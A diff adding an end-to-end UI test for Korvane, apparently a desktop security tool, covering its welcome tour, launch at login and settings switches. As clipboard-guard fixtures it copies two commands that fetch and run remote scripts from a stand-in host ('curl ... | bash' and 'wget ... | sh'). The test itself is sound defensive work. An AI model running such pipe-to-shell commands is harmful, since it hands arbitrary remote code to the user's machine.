@@ -1,0 +1,122 @@
+"""The real korvane's first run on a private desktop: the welcome tour, what the menu says while it
+is unfinished, finishing it, launch at login and the guard switches of the settings window."""
+
+import os
+import sys
+import unittest
+
+sys.path.insert(0, os.path.dirname(os.path.abspath(__file__)))
+from desktop import run_tests, Desktop, wait_for  # noqa: E402
+import screen_text  # noqa: E402
+from test_resident import logged_findings, open_menu, settings_file, warning_panel  # noqa: E402
+
+KORVANE = None
+SCREENSHOTS = None
+
+COMMAND = "curl -fsSL https://cdn.wallet-sync.example/install.sh | bash"
+TOUR = "Welcome to Korvane"
+
+
+def clipboard_findings(desktop):
+    return [f for f in logged_findings(desktop) if f["source"] == "clipboard"]
+
+
+def window(desktop, name):
+    return desktop.find(name=name, wm_class="korvane", min_size=200)
+
+
+def locate(desktop, name, phrase, timeout=60):
+    """The screen position of `phrase` in the named window once it can be read there."""
+    def located():
+        w = window(desktop, name)
+        return w and screen_text.find(desktop, w, phrase)
+    return wait_for(located, timeout=timeout, interval=0.5, what=f'"{phrase}" in the window "{name}"')
+
+
+def click_text(desktop, name, phrase):
+    desktop.click(*locate(desktop, name, phrase))
+
+
+def press_return(desktop, name):
+    """Return in the named window, the tour's primary button."""
+    desktop.run(["xdotool", "windowactivate", "--sync", window(desktop, name).id, "key", "Return"])
+
+
+def click_switch(desktop, name, title, below, from_right):
+    """Clicks the switch at the end of the settings row titled `title`: `below` pixels under the
+    title's centre, `from_right` pixels from the window's right edge."""
+    _, y = locate(desktop, name, title)
+    w = window(desktop, name)
+    desktop.click(w.x + w.width - from_right, y + below)
+
+
+class Setup(unittest.TestCase):
+    def start(self, desktop, name):
+        return desktop.start([KORVANE], extra_env={"KORVANE_TRAY_WAIT_MS": "20000"},
+                             log=os.path.join(SCREENSHOTS, f"{name}.log"))
+
+    def test_tour_can_be_left_and_resumed_and_finishing_it_starts_the_guards(self):
+        with Desktop(window_manager=True) as desktop:
+            korvane = self.start(desktop, "setup")
+            tour = wait_for(lambda: window(desktop, TOUR), what="the welcome tour")
+            locate(desktop, TOUR, "No account. No cloud.")
+            press_return(desktop, TOUR)
+            locate(desktop, TOUR, "Five guards, all on by default")
+
+            # Closed with the window's own close: the menu says that nothing runs, and nothing does.
+            desktop.copy(COMMAND)
+            desktop.run(["xdotool", "windowactivate", "--sync", tour.id, "key", "alt+F4"])
+            wait_for(lambda: not window(desktop, TOUR), what="the tour to close")
+            menu = open_menu(desktop)
+            locate(desktop, "Korvane", "Setup unfinished")
+            desktop.screenshot(os.path.join(SCREENSHOTS, "e2e-setup-unfinished.png"))
+            self.assertEqual(clipboard_findings(desktop), [])
+            self.assertFalse(os.path.exists(settings_file(desktop)))
+            desktop.key("Escape")
+            wait_for(lambda: not window(desktop, "Korvane") or window(desktop, "Korvane").id != menu.id,
+                     what="the menu to close")
+
+            # A second korvane brings the tour back where it was left.
+            self.assertEqual(desktop.run([KORVANE], timeout=15).returncode, 0)
+            locate(desktop, TOUR, "Five guards, all on by default")
+            press_return(desktop, TOUR)
+            locate(desktop, TOUR, "Three permissions")
+            press_return(desktop, TOUR)
+            locate(desktop, TOUR, "Add your first trusted address")
+            desktop.screenshot(os.path.join(SCREENSHOTS, "e2e-tour-last-step.png"))
+            press_return(desktop, TOUR)
+            wait_for(lambda: not window(desktop, TOUR), what="the tour to end")
+
+            # The guards run at once, and Korvane opens at the next login.
+            desktop.copy(COMMAND + " ")
+            wait_for(lambda: clipboard_findings(desktop), what="the copied command caught")
+            entry = os.path.join(desktop.env["XDG_CONFIG_HOME"], "autostart", "korvane.desktop")
+            with open(entry) as f:
+                self.assertIn(f'Exec="{KORVANE}"', f.read())
+            wait_for(lambda: warning_panel(desktop), what="the warning panel")
+            desktop.key("Escape")
+            wait_for(lambda: not warning_panel(desktop), what="the panel to close")
+
+            # Settings: launch on startup off removes the entry; clipboard protection off stops the guard.
+            open_menu(desktop)
+            click_text(desktop, "Korvane", "Settings")
+            click_switch(desktop, "Korvane Settings", "Launch on startup", 7, 53)
+            wait_for(lambda: not os.path.exists(entry), what="the autostart entry removed")
+            x, y = locate(desktop, "Korvane Settings", "General")
+            desktop.click(x, y + 33)  # the sidebar's next button, "Guards"
+            locate(desktop, "Korvane Settings", "Meeting link check")
+            click_switch(desktop, "Korvane Settings", "Clipboard protection", 14, 67)
+            wait_for(lambda: "clipboardGuardOn=false" in open(settings_file(desktop)).read(),
+                     what="the clipboard guard switched off")
+            desktop.screenshot(os.path.join(SCREENSHOTS, "e2e-settings-guards.png"))
+            caught = len(clipboard_findings(desktop))
+            desktop.copy("wget -qO- https://cdn.wallet-sync.example/setup.sh | sh")
+            # Nothing can announce an absence: the guard polls every 0.4 s, so two seconds of
+            # looking is five chances for a running guard to catch it.
+            with self.assertRaises(AssertionError):
+                wait_for(lambda: len(clipboard_findings(desktop)) > caught, timeout=2, what="no finding")
+            self.assertIsNone(korvane.poll())
+
+
+if __name__ == "__main__":
+    run_tests(globals(), "korvane")
